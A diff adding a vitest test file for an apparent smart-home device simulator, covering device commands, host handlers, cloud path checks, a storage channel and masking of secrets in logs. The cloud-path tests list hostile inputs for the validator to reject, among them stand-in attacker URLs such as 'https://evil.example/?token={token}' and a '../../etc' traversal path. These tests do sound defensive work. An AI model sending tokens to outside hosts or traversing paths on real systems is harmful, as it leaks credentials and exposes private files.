@@ -1,0 +1,170 @@
+import { describe, expect, it } from 'vitest';
+import { Engine, type EngineEvent } from './engine';
+import { ManualClock } from './clock';
+import { fillPlaceholders, isApiPath } from './cloud';
+import { MASK, maskSecrets } from './mask';
+
+const scenario = {
+  name: 'test',
+  devices: [
+    {
+      devID: 'D1',
+      gwID: 'GW1',
+      type: 'generic',
+      name: 'Lamp',
+      endpoints: [{ endpointNumber: 1, clusters: [{ clusterId: 6, attributes: [{ attributeId: 0, attributeValue: '0' }] }] }],
+    },
+    { devID: 'D2', gwID: 'GW1', type: 'generic', name: 'Fan', endpoints: [] },
+  ],
+  gateway: { gwID: 'GW1', name: 'gw', type: 'GW06', hostFlag: '1' },
+  account: { uId: 'u 1', token: 'secret-token', bound: true },
+};
+
+function setup() {
+  const clock = new ManualClock();
+  const engine = new Engine({ scenario, clock });
+  const events: EngineEvent[] = [];
+  engine.on((e) => events.push(e));
+  const pushes = () => events.filter((e) => e.type === 'push').map((e) => (e as { data: unknown }).data);
+  return { clock, engine, pushes };
+}
+
+describe('device commands', () => {
+  it('switches the relay and reports the new state after the device delay', () => {
+    const { clock, engine, pushes } = setup();
+    engine.openPage({ path: 'p.html', devID: 'D1' });
+    const ack = engine.call('controlDevice', {
+      cmd: '501', gwID: 'GW1', devID: 'D1', endpointNumber: 1, clusterId: 6, commandType: 1, commandId: 1,
+    });
+    expect(ack.kind).toBe('answer');
+    expect(pushes()).toEqual([]);
+    clock.advance(300);
+    expect(pushes()).toMatchObject([{ cmd: '500', devID: 'D1', endpoints: [{ clusters: [{ attributes: [{ attributeValue: '1' }] }] }] }]);
+    expect(engine.device('D1')?.endpoints?.[0].clusters?.[0].attributes[0].attributeValue).toBe('1');
+  });
+
+  it.each([
+    ['a silent device', { silent: true }, []],
+    ['a failing device', { failRetCode: 2 }, [{ cmd: '501', devID: 'D1', retCode: 2 }]],
+  ])('%s', (_label, knobs, expected) => {
+    const { clock, engine, pushes } = setup();
+    engine.knobs('D1', knobs);
+    engine.gatewayCommand({ cmd: '501', gwID: 'GW1', devID: 'D1', endpointNumber: 1, clusterId: 6, commandType: 1, commandId: 1 });
+    clock.advance(1000);
+    expect(pushes()).toMatchObject(expected);
+  });
+
+  it('answers a command for a device it does not have with retCode 3, and drops one for another gateway', () => {
+    const { clock, engine, pushes } = setup();
+    engine.gatewayCommand({ cmd: '501', gwID: 'GW1', devID: 'nope', commandType: 1, commandId: 1 });
+    engine.gatewayCommand({ cmd: '501', gwID: 'OTHER', devID: 'D1', commandType: 1, commandId: 1 });
+    clock.advance(1000);
+    expect(pushes()).toMatchObject([{ cmd: '501', devID: 'nope', retCode: 3 }]);
+  });
+
+  it('renames a key with a "502" push carrying endpointNumber and endpointName', () => {
+    const { clock, engine, pushes } = setup();
+    engine.gatewayCommand({ cmd: '502', gwID: 'GW1', devID: 'D1', mode: 2, appID: 'a', endpointNumber: 1, endpointName: '<b>x</b>' });
+    clock.advance(300);
+    expect(pushes()).toEqual([{ cmd: '502', gwID: 'GW1', devID: 'D1', endpointNumber: 1, endpointName: '<b>x</b>' }]);
+    expect(engine.device('D1')?.endpoints?.[0].endpointName).toBe('<b>x</b>');
+  });
+
+  it('an offline device answers commands with retCode 3 and its mode change is pushed', () => {
+    const { clock, engine, pushes } = setup();
+    engine.setMode('D1', 2);
+    expect(pushes()).toMatchObject([{ cmd: '500', devID: 'D1', mode: 2 }]);
+    engine.gatewayCommand({ cmd: '501', gwID: 'GW1', devID: 'D1', endpointNumber: 1, clusterId: 6, commandType: 1, commandId: 1 });
+    clock.advance(1000);
+    expect(pushes()[1]).toMatchObject({ cmd: '501', retCode: 3 });
+  });
+});
+
+describe('host handlers', () => {
+  it('answers the page device, a named device, and refuses unknown names', () => {
+    const { engine } = setup();
+    engine.openPage({ path: 'p.html', devID: 'D1' });
+    expect(engine.call('getDeviceInfo', undefined)).toMatchObject({ kind: 'answer', value: { devID: 'D1', name: 'Lamp' } });
+    expect(engine.call('getDeviceInfo', 'D2')).toMatchObject({ kind: 'answer', value: { devID: 'D2' } });
+    expect(engine.call('evalScript', 'x').kind).toBe('refused');
+    expect(engine.calls().map((c) => c.handler)).toEqual(['getDeviceInfo', 'getDeviceInfo', 'evalScript']);
+  });
+
+  it('setDeviceInfo answers JSON text: retCode 1 when another device has the name', () => {
+    const { engine } = setup();
+    const taken = engine.call('setDeviceInfo', { cmd: '502', gwID: 'GW1', devID: 'D2', mode: 2, name: 'Lamp' });
+    expect(taken).toEqual({ kind: 'answer', value: '{"retCode":1}' });
+    const done = engine.call('setDeviceInfo', { cmd: '502', gwID: 'GW1', devID: 'D2', mode: 2, name: 'Ceiling fan' });
+    expect(JSON.parse((done as { value: string }).value).retCode).toBe(0);
+    expect(engine.device('D2')?.name).toBe('Ceiling fan');
+  });
+
+  it('host knobs silence a handler or fix its answer', () => {
+    const { engine } = setup();
+    engine.hostKnobs.getLoginType = { silent: true };
+    expect(engine.call('getLoginType', undefined).kind).toBe('none');
+    engine.hostKnobs.getLoginType = { answer: '101' };
+    expect(engine.call('getLoginType', undefined)).toEqual({ kind: 'answer', value: '101' });
+  });
+});
+
+describe('cloud paths', () => {
+  it.each([
+    ['/ent/music/get/music/list', true],
+    ['/iot/v2/users/{uId}/ctrl_device?token={token}', true],
+    ['//evil.example/steal', false],
+    ['https://evil.example/x', false],
+    ['/a/../../etc', false],
+    ['/a\\b', false],
+    ['relative/path', false],
+    ['', false],
+  ])('%s is an API path: %s', (url, ok) => {
+    expect(isApiPath(url)).toBe(ok);
+  });
+
+  it('refuses anything but an API path and never fills the token into one', () => {
+    const { engine } = setup();
+    const refused = engine.call('CloudHttpGetBase', { url: 'https://evil.example/?token={token}' });
+    expect(refused).toMatchObject({ kind: 'answer', value: { resultCode: -1 } });
+    expect(fillPlaceholders('/u/{uId}?token={token}', 'u 1', 't&k')).toBe('/u/u%201?token=t%26k');
+  });
+});
+
+describe('the sync channel', () => {
+  it('stores values per area and answers "" for nothing', () => {
+    const { engine } = setup();
+    const req = (sysFunc: string, id = '', data: unknown = '') => JSON.stringify({ sysFunc, room: 'HmScene', id, data });
+    expect(engine.sysfun(req('getItem:', 'sceneID'))).toBe('');
+    engine.sysfun(req('setItem:', 'sceneID', 'S1'));
+    engine.sysfun(req('setItem:', 'flag', true));
+    expect(engine.sysfun(req('getItem:', 'sceneID'))).toBe('S1');
+    expect(engine.sysfun(req('getItem:', 'flag'))).toBe('true');
+    engine.sysfun(req('clear:'));
+    expect(engine.storage('HmScene')).toEqual({});
+    expect(engine.sysfun('""')).toBe('');
+    expect(engine.sysfun('not json')).toBe('');
+    expect(engine.sysfun(JSON.stringify({ sysFunc: 'getLang:' }))).toBe('zh-cn');
+  });
+
+  it('answers the notch probe only for a notched iPhone', () => {
+    const { engine } = setup();
+    const probe = JSON.stringify({ sysFunc: 'getItem:', room: 'iphoneX', id: 'iphoneX', data: '' });
+    expect(engine.prompt(probe)).toBe('');
+    engine.settings.platform = 'ios';
+    engine.settings.notch = true;
+    expect(engine.prompt(probe)).toBe('iphoneX');
+  });
+
+  it('keeps credentials and tokens out of the log', () => {
+    const { engine } = setup();
+    engine.sysfun(JSON.stringify({ sysFunc: 'setItem:', room: 'Share_OW', id: 'password', data: '123456' }));
+    engine.call('bindingDevice', { deviceType: '', deviceId: 'GW1', devicePasswd: 'hunter2' });
+    const text = JSON.stringify(engine.logs());
+    expect(text).not.toContain('123456');
+    expect(text).not.toContain('hunter2');
+    expect(maskSecrets({ url: '/x?token=abc&y=1', nested: [{ token: 't' }] })).toEqual({
+      url: `/x?token=${MASK}&y=1`,
+      nested: [{ token: MASK }],
+    });
+  });
+});
